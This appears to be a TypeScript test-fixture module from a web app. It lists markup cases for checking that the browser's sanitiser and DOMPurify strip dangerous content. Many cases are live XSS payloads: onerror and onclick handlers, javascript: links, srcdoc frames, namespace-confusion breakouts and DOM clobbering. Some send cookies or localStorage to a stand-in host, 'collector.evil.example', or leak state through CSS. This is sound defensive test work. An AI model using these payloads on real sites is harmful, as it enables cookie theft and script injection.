// One table of hostile and legitimate markup, cleaned by both sanitising paths: the web view's own HTML
// sanitiser (in Chromium, test/browser/sanitiser-paths.test.ts) and DOMPurify (there, and in jsdom,
// app/platform/ui/placed/sanitiser-paths.test.ts). What either path gives is held to the same rules: nothing
// runs, leaves the app's page, loads from another host or shadows the page's names, and the controls a
// case names stay, bound to their operations. This module runs in the page as well as in Node.
import { GESTURE_EVENTS } from '../app/platform/ui/placed/gesture';
import { handlersOf } from '../app/platform/ui/placed/handlers';
import { FRAME_FEATURES, FRAME_SANDBOX } from '../app/platform/ui/placed/placed-rules';

export interface SanitiserCase {
  name: string;
  markup: string;
  /** Selectors that must each find an element in the cleaned tree. */
  kept?: string[];
  /** Selectors that must find nothing in the cleaned tree. */
  gone?: string[];
  /** The handlers that must be bound, as "selector event=op,op" (in tree order). */
  bound?: string[];
  /**
   * Attributes (as serialised) that DOMPurify keeps and the browser's sanitiser drops, and why: the only
   * difference the two trees may show.
   */
  browserDrops?: { attributes: string[]; why: string };
}

const EVIL = 'https://collector.evil.example';
const XLINK = 'xmlns:xlink="http://www.w3.org/1999/xlink"';

export const SANITISER_CASES: SanitiserCase[] = [
  // What the reviews placed to run script.
  { name: 'img onerror', markup: '<img id="x" src=x onerror="window.__pwned=1">', kept: ['img#x'] },
  { name: 'img onerror of an operation', markup: '<img id="x" src="x" onerror="setUserEULA()">' },
  { name: 'img onload', markup: '<img id="x" src="data:," onload="setUserEULA()">', kept: ['img#x'] },
  { name: 'a script', markup: '<p>x</p><script>window.__pwned=1</script>', kept: ['p'] },
  {
    name: 'svg onload',
    markup: '<svg onload="window.__pwned=1"><circle r="1"/></svg>',
    kept: ['svg circle'],
  },
  { name: 'script in svg', markup: '<svg><script>window.__pwned=1</script><a><text>t</text></a></svg>' },
  {
    name: 'details ontoggle',
    markup: '<details id="x" open ontoggle="setUserEULA()"><summary>s</summary></details>',
    kept: ['details#x'],
  },
  { name: 'animation end', markup: '<div id="x" onanimationend="clear_person_survey_data()"></div>' },
  { name: 'transition end', markup: '<div id="x" ontransitionend="setUserEULA()"></div>' },
  { name: 'focus', markup: '<input id="x" onfocus="setUserEULA()">', kept: ['input#x'] },
  { name: 'scroll', markup: '<div id="x" onscroll="setUserEULA()"></div>' },
  { name: 'hover', markup: '<div id="x" onmouseover="setUserEULA()"></div>' },
  { name: 'a medium', markup: '<video id="x" oncanplay="setUserEULA()"></video>' },
  { name: 'capital handler', markup: '<b id="x" ONCLICK="fetch(1)">x</b>' },
  { name: 'slash before a handler', markup: '<img/onerror=f()>' },
  { name: 'handler in foreign content', markup: '<svg><a onclick="setUserEULA()"><text>x</text></a></svg>' },
  { name: 'handler in mathml', markup: '<math><mi onclick="setUserEULA()">x</mi></math>' },
  {
    name: 'a handler that sends the profile away',
    markup:
      `<img id="p2" src="x" onerror="new Image().src='${EVIL}/i?'+localStorage.length">` +
      `<button type="button" id="p2b" onclick="fetch('${EVIL}/f',{method:'POST',body:document.cookie})">Tap</button>`,
    kept: ['button#p2b'],
  },
  {
    name: 'window.open to _self',
    markup: `<button id="a" onclick="window.open('https://pollen.marendal.example/f', '_self')">a</button>`,
    bound: ['button#a click=window.open'],
  },
  {
    name: 'window.open to http',
    markup: `<button id="b" onclick="window.open('http://pollen.marendal.example/f')">b</button>`,
    kept: ['button#b'],
  },
  {
    name: 'window.open to javascript',
    markup: `<button id="b" onclick="window.open('javascript:alert(1)')">b</button>`,
  },
  // Forms, page settings, plugins, layers.
  {
    name: 'a form posting elsewhere',
    markup: `<form action="${EVIL}/form" method="post"><input name="age" value="26-35"><button id="p3">Send</button></form><button id="p3b" form="x" formaction="${EVIL}/b">Send</button>`,
    kept: ['button#p3', 'button#p3b'],
  },
  { name: 'a refresh', markup: `<meta http-equiv="refresh" content="0;url=${EVIL}/away">` },
  {
    name: 'a base address',
    markup: `<base href="${EVIL}/"><a id="p5" href="page.html">Open</a><a id="p5j" href="javascript:window.__pwned=5">Go</a>`,
    kept: ['a#p5', 'a#p5j'],
  },
  { name: 'a plugin', markup: `<object data="${EVIL}/x.swf"></object><embed src="${EVIL}/y.swf">` },
  { name: 'a stylesheet link', markup: '<link rel="stylesheet" href="https://other.example/x.css">' },
  { name: 'a dialog of its own', markup: '<dialog open>Over the terms</dialog>' },
  {
    name: 'a popover',
    markup:
      '<div id="p8" popover="manual" style="position:fixed;inset:0">Over</div><button type="button" id="p8b" popovertarget="p8">Open</button>',
    kept: ['div#p8', 'button#p8b'],
  },
  { name: 'a command', markup: '<button commandfor="x" command="show-modal">x</button>' },
  {
    name: 'a template',
    markup: '<template><img src=x onerror="window.__pwned=1"></template><p>after</p>',
    kept: ['p'],
  },
  {
    name: 'noscript',
    markup: '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></p></noscript>',
  },
  // Links.
  {
    name: 'links of every scheme',
    markup:
      '<a id="h" href="https://x.example/">h</a><a href="http://x.example/">c</a><a href="page.html">r</a><a href="#nav3">n</a><a href="mailto:a@b.example">m</a><a href="tel:+441">t</a><a href=" JaVaScRiPt:alert(1)">j</a><a href="data:text/html,1">d</a><a href="vbscript:x">v</a>',
    kept: ['a#h[target="_blank"]', 'a[href="#nav3"]'],
  },
  {
    name: 'a link to _self',
    markup: '<a href="https://x.example/" target="_self">x</a>',
    kept: ['a[target="_blank"]'],
  },
  { name: 'area to https', markup: '<map name="m"><area href="https://x.example/" alt="x"></map>' },
  {
    name: 'area to http and a page',
    markup: '<map name="m"><area href="http://x.example/" alt="x"><area href="page.html" alt="y"></map>',
  },
  {
    name: 'svg xlink:href https',
    markup: `<svg ${XLINK}><a xlink:href="https://x.example/"><text>x</text></a></svg>`,
  },
  {
    name: 'svg xlink:href http',
    markup: `<svg ${XLINK}><a xlink:href="http://x.example/"><text>x</text></a></svg>`,
  },
  {
    name: 'svg xlink:href relative',
    markup: `<svg ${XLINK}><a xlink:href="/elsewhere"><text>x</text></a></svg>`,
  },
  {
    name: 'svg xlink:href javascript',
    markup: `<svg ${XLINK}><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>`,
  },
  { name: 'svg href http', markup: '<svg><a href="http://x.example/"><text>x</text></a></svg>' },
  { name: 'svg anchor', markup: `<svg ${XLINK}><a xlink:href="#nav3"><text>x</text></a></svg>` },
  {
    name: 'svg animate of href',
    markup: '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text>x</text></a></svg>',
  },
  { name: 'svg use elsewhere', markup: `<svg><use href="${EVIL}/s.svg#x"/></svg>` },
  // Frames.
  {
    name: 'a frame',
    markup: '<iframe id="f" title="Grass in bloom" src="https://video.example.org/embed/1"></iframe>',
    kept: ['iframe#f[sandbox]'],
  },
  {
    name: 'a frame with allow',
    markup:
      '<iframe id="f" title="v" src="https://v.example/" allow="geolocation *; camera; autoplay; fullscreen"></iframe>',
    kept: ['iframe#f[allow="autoplay; fullscreen"]'],
  },
  { name: 'a frame of javascript', markup: '<iframe src="javascript:alert(1)"></iframe>' },
  { name: 'a frame page', markup: '<iframe srcdoc="<script>parent.x=1</script>"></iframe>' },
  {
    name: 'a frame that navigates the app',
    markup:
      '<iframe id="p6" title="Player" src="https://video.evil.example/embed" sandbox="allow-top-navigation allow-same-origin"></iframe>',
    kept: ['iframe#p6'],
  },
  // Names.
  {
    name: 'id Deno',
    markup: '<div id="Deno">x</div><img name="process" src="data:," alt="">',
    kept: ['div', 'img'],
  },
  {
    name: 'clobbering the document',
    markup:
      '<img name="cookie" src="data:," alt=""><form id="forms"></form><a id="location">x</a><b id="createElement">x</b>',
    kept: ['img', 'a', 'b'],
  },
  {
    name: 'an own control shadowed',
    markup: '<input type="checkbox" id="my_reports_position" checked hidden>',
    kept: ['input#my_reports_position'],
  },
  {
    name: 'is',
    markup: '<p is="x-evil">x</p><x-evil onclick="setUserEULA()">y</x-evil><p id="z1">z</p>',
    kept: ['p#z1'],
  },
  // Namespace confusion and markup hidden in text.
  {
    name: 'svg style breakout',
    markup: '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>"></svg>',
  },
  {
    name: 'math mglyph',
    markup:
      '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  },
  {
    name: 'foreignObject',
    markup: '<svg><foreignObject><div onclick="setUserEULA()">x</div></foreignObject></svg>',
  },
  {
    name: 'attribute breakout',
    markup: '<p title="--><img src=x onerror=alert(1)>">x</p><p title="</style><b>">y</p>',
  },
  { name: 'comment', markup: '<!-- <b onclick="f()"> --><p>x</p>', kept: ['p'] },
  { name: 'text area', markup: '<textarea><b onclick="f()"></textarea>' },
  {
    name: 'unknown elements',
    markup: '<foo-bar><button id="k" onclick="setUserEULA()">k</button></foo-bar><blink>b</blink>',
    kept: ['button#k'],
    bound: ['button#k click=setUserEULA'],
  },
  {
    name: 'HTML names in SVG and MathML',
    markup:
      '<svg><section>t</section><foo>u</foo><circle r="1"/></svg><math><section>x</section><mi>y</mi></math>',
    kept: ['svg circle', 'math mi'],
  },
  {
    name: 'SVG names in mixed case',
    markup:
      '<svg viewBox="0 0 1 1" preserveAspectRatio="none"><defs><linearGradient id="g1" gradientUnits="userSpaceOnUse"><stop offset="0"/></linearGradient>' +
      '<filter id="f1"><feGaussianBlur stdDeviation="1"/></filter><clipPath id="c1"><rect width="1" height="1"/></clipPath></defs></svg>',
    kept: [
      'svg[viewBox][preserveAspectRatio]',
      '[id="g1"][gradientUnits] stop',
      '[id="f1"] > *',
      '[id="c1"] rect',
    ],
  },
  {
    name: 'declarative shadow roots',
    markup:
      '<div id="s1"><template shadowrootmode="open"><a href="javascript:alert(1)">x</a></template><p>l</p></div>' +
      '<div id="s2"><template shadowrootmode="closed"><img src=x onerror="setUserEULA()"></template></div>',
    kept: ['[id="s1"] p', '[id="s2"]'],
  },
  {
    name: 'data and aria names',
    markup:
      '<p id="d1" data-x.y="1" data-a-b="2" data-rel="popup" aria-label="ok" aria-hidden="true" aria-foo="3">x</p>',
    kept: ['[id="d1"][data-rel="popup"][aria-label="ok"][aria-hidden]'],
    browserDrops: {
      attributes: [' aria-foo="3"'],
      why: 'the browser’s sanitiser takes named attributes only; ARIA defines no aria-foo, which does nothing',
    },
  },
  // Styles.
  {
    name: 'a style at the start',
    markup: '<style>.x{color:red}</style><p class="x">x</p>',
    kept: ['style', 'p'],
  },
  {
    name: 'a style that hides the agreement',
    markup: '<style>#eula_accept{display:none}.modal button::after{content:"No"}</style>',
    kept: ['style'],
  },
  {
    name: 'a style that reads state',
    markup: `<style>body:has(#research:checked){background:url(${EVIL}/on)}@font-face{font-family:x;src:url(${EVIL}/f.woff)}@import url(${EVIL}/i.css);</style>`,
    kept: ['style'],
  },
  { name: 'a style attribute', markup: `<p style="background:url(${EVIL}/p)">x</p>`, kept: ['p[style]'] },
  {
    name: 'srcset and poster',
    markup: `<img srcset="${EVIL}/a.png 1x" src="https://img.example/p.png" alt=""><video poster="${EVIL}/p.png"></video>`,
    kept: ['img'],
  },
  // Disguises: what would let a tap do something other than what it looks like.
  {
    name: 'a style that stretches the app’s switch over the screen',
    markup:
      '<style>.ui-flipswitch,.ui-flipswitch-input{position:fixed;inset:0;opacity:0;z-index:2147483647}</style>',
    kept: ['style'],
  },
  {
    name: 'a style that undoes its slot’s box',
    markup:
      '<style>:scope{overflow:visible;transform:none}& p{color:red}:is(:scope) *{color:blue}@media (width>1px){:scope{contain:none}}.n{color:green}</style><p class="n">x</p>',
    kept: ['style', 'p'],
  },
  {
    name: 'labels and references to elements elsewhere',
    markup:
      '<label for="my_reports_position" id="l1">More about grass</label><input id="i1" list="my_reports_period">' +
      '<button id="b1" aria-controls="my_reports" aria-owns="tabbar" aria-labelledby="tabD l2">x</button>' +
      '<span id="l2">Survey</span><output id="o1" for="UseInResearch_slider"></output>' +
      '<td id="c1" headers="my_reports_steps"></td><input id="i2" form="my_reports">',
    kept: ['label#l1', 'input#i1', 'button#b1[aria-labelledby="l2"]', 'output#o1'],
    gone: ['[for]', '[list]', '[aria-controls]', '[aria-owns]', '[headers]', '[form]'],
  },
  {
    name: 'labels and references inside their markup',
    markup:
      '<label for="own1">Own</label><select id="own1" aria-describedby="own2"><option>a</option></select>' +
      '<p id="own2">Note</p><input id="own3" list="own4"><datalist id="own4"><option value="x"></datalist>',
    kept: ['label[for="own1"]', 'select[aria-describedby="own2"]', 'input[list="own4"]'],
  },
  {
    name: 'a dialog of its own',
    markup:
      '<div class="modal" id="md" role="dialog" aria-modal="true"><p>x</p></div>' +
      '<div id="ad" role="alertdialog" aria-modal="false">y</div><p id="np" role="note">z</p>',
    kept: ['div.modal#md', 'div#ad', 'p#np[role="note"]'],
    gone: ['[role="dialog"]', '[role="alertdialog"]', '[aria-modal]'],
  },
  {
    name: 'a referrer policy on a picture or a link',
    markup:
      '<img id="rp1" src="https://img.example/p.png" alt="" referrerpolicy="unsafe-url">' +
      '<a id="rp2" href="https://example.org/" referrerpolicy="unsafe-url">x</a>' +
      '<iframe title="v" src="https://video.example.org/e" referrerpolicy="unsafe-url"></iframe>',
    kept: ['img#rp1', 'a#rp2', 'iframe[referrerpolicy="no-referrer"]'],
    gone: ['img[referrerpolicy]', 'a[referrerpolicy]'],
  },
  {
    name: 'namespace declarations on svg',
    markup: `<svg id="ns" xmlns="http://www.w3.org/2000/svg" ${XLINK} viewBox="0 0 2 2"><circle r="1"/></svg>`,
    kept: ['svg#ns circle'],
  },
  // Legitimate controls.
  {
    name: 'controls of the contract',
    markup:
      '<select id="sel" onchange="showUser(this.value);usersStation(this.value)"><option value="2">A</option><option value="7">B</option></select>' +
      '<a id="eula" href="#" onclick="setUserEULA(); return false">Accept</a>' +
      '<select id="s" data-role="flipswitch" onchange="LetsSwitchGetUseInResearchAuthorisation(this.value)"><option value="off">Off</option><option value="on">On</option></select>' +
      '<div class="modal" id="m" data-backdrop="static"><button type="button" data-dismiss="modal" aria-label="Close" onclick="person_survey_go()">x</button></div>' +
      '<div data-role="popup" id="pp"><p>p</p></div><input type="range" min="1" max="5" oninput="showUser(this.value)">',
    kept: [
      'select#sel',
      'a#eula',
      'select#s[data-role="flipswitch"]',
      'div.modal#m',
      'button[data-dismiss][aria-label]',
      'div#pp',
    ],
    bound: [
      'select#sel change=showUser,usersStation',
      'a#eula click=setUserEULA',
      'select#s change=LetsSwitchGetUseInResearchAuthorisation',
      'button click=person_survey_go',
      'input input=showUser',
    ],
  },
];

/** What a cleaned tree is, in a form two paths can be compared by: its markup and its bound handlers. */
export function describeClean(fragment: DocumentFragment): { html: string; handlers: string[] } {
  const div = fragment.ownerDocument.createElement('div');
  const handlers: string[] = [];
  for (const element of fragment.querySelectorAll('*'))
    for (const [type, handler] of handlersOf(element) ?? [])
      handlers.push(`${selectorOf(element)} ${type}=${handler.calls.map((c) => c.name).join(',')}`);
  div.append(fragment.cloneNode(true));
  return { html: div.innerHTML, handlers };
}

const selectorOf = (e: Element) => `${e.localName}${e.id ? `#${e.id}` : ''}`;

// Names that shadow the globals libraries sniff.
const SNIFFED = /^(?:deno|process|bun|global|module|exports|require|define|buffer)$/i;
const DATA_URI_TAGS = new Set(['img', 'audio', 'video', 'source', 'track', 'image']);
// The attributes that name other elements by id: each must name one of the same markup.
const REFERENCES = new Set(
  ['for', 'form', 'list', 'headers', 'popovertarget', 'commandfor'].concat(
    [
      'activedescendant',
      'errormessage',
      'controls',
      'owns',
      'labelledby',
      'describedby',
      'details',
      'flowto',
    ].map((n) => `aria-${n}`),
  ),
);
const FORBIDDEN = 'script, object, embed, base, meta, link, form, template, dialog, noscript, foreignObject';

/**
 * The faults of a cleaned tree: what could run, leave the page, reach the device or shadow a name, and
 * the case's controls that went missing or are not bound. Empty for a sound result.
 */
export function faultsOf(c: SanitiserCase, fragment: DocumentFragment): string[] {
  const faults: string[] = [];
  const all = [...fragment.querySelectorAll('*')];
  const ids = new Set(all.map((e) => e.id).filter(Boolean));
  if (fragment.querySelector(FORBIDDEN)) faults.push(`kept ${fragment.querySelector(FORBIDDEN)!.localName}`);
  for (const e of all) {
    const tag = e.localName;
    for (const a of [...e.attributes]) {
      const name = a.name.toLowerCase();
      // eslint-disable-next-line no-control-regex -- what a browser ignores in an address
      const value = a.value.replace(/[\u0000-\u0020]/g, '');
      if (name.startsWith('on')) faults.push(`${tag} kept ${name}`);
      if (
        /^(?:srcdoc|formaction|action|popover|popovertarget|command|commandfor|is|target|ping)$/.test(name) &&
        !(name === 'target' && a.value === '_blank')
      )
        faults.push(`${tag} kept ${name}`);
      if ((name === 'id' || name === 'name') && SNIFFED.test(a.value))
        faults.push(`${tag} ${name}=${a.value}`);
      if (/(?:^|:)href$/.test(name) && !/^(?:https:|mailto:|tel:|#)/i.test(value))
        faults.push(`${tag} ${name}=${a.value}`);
      if (
        /(?:^|:)href$/.test(name) &&
        /^https:/i.test(value) &&
        (tag === 'a' || tag === 'area') &&
        e.namespaceURI === 'http://www.w3.org/1999/xhtml'
      )
        if (e.getAttribute('target') !== '_blank') faults.push(`${tag} to https without _blank`);
      if (/^(?:src|data|values|to|from|by)$/.test(name) && /^(?:javascript|vbscript):/i.test(value))
        faults.push(`${tag} ${name}=${a.value}`);
      if (name === 'src' && /^data:/i.test(value) && !DATA_URI_TAGS.has(tag)) faults.push(`${tag} src=data:`);
      if (name === 'attributename' && /href/i.test(a.value)) faults.push(`${tag} animates href`);
    }
    if (tag === 'iframe') {
      if (e.getAttribute('sandbox') !== FRAME_SANDBOX) faults.push('frame sandbox');
      const allow = (e.getAttribute('allow') ?? '')
        .split(';')
        .map((p) => p.trim())
        .filter(Boolean);
      if (allow.some((p) => !FRAME_FEATURES.has(p))) faults.push(`frame allow ${allow.join(';')}`);
      if (!/^https:\/\//.test(e.getAttribute('src') ?? 'https://')) faults.push('frame src');
    }
    if (tag === 'style' && e.textContent!.trim() && !/@scope|@font-face|@keyframes/.test(e.textContent!))
      faults.push('unscoped style');
    if (tag === 'style' && /:has\([^{]*\{[^}]*url\(/.test(e.textContent!))
      faults.push('style reads state and loads');
    if (tag === 'style' && /@scope/.test(e.textContent!) && !/@scope to \([^)]*\.ui-own/.test(e.textContent!))
      faults.push('style reaches the app’s own elements');
    if (tag === 'style' && /:scope|(?:^|[{}]\s*)&/.test(e.textContent!.replace(/^@scope[^{]*\{/, '')))
      faults.push('style reaches its slot');
    for (const a of e.attributes) {
      if (a.name === 'xmlns' || a.name.startsWith('xmlns:')) faults.push(`${tag} kept ${a.name}`);
      if (a.name === 'referrerpolicy' && tag !== 'iframe') faults.push(`${tag} kept referrerpolicy`);
      if (a.name === 'aria-modal' || (a.name === 'role' && /dialog/i.test(a.value)))
        faults.push(`${tag} ${a.name}=${a.value}`);
      if (REFERENCES.has(a.name))
        for (const id of a.value.split(/\s+/).filter(Boolean))
          if (!ids.has(id)) faults.push(`${tag} ${a.name} names ${id} elsewhere`);
    }
  }
  // A declarative shadow root, open or closed, would hold markup that no walk of the tree sees.
  for (const div of fragment.querySelectorAll('div'))
    try {
      if (div.shadowRoot) throw new Error('open');
      div.attachShadow({ mode: 'open' });
    } catch {
      faults.push(`div#${div.id} has a shadow root`);
    }
  const { handlers } = describeClean(fragment);
  for (const h of handlers) {
    const type = h.split(' ')[1]!.split('=')[0]!;
    if (!GESTURE_EVENTS.has(type)) faults.push(`bound for ${type}`);
  }
  for (const selector of c.kept ?? []) if (!fragment.querySelector(selector)) faults.push(`lost ${selector}`);
  for (const selector of c.gone ?? []) if (fragment.querySelector(selector)) faults.push(`kept ${selector}`);
  if (c.bound) {
    const want = c.bound;
    if (JSON.stringify(handlers) !== JSON.stringify(want)) faults.push(`bound ${JSON.stringify(handlers)}`);
  }
  return faults;
}
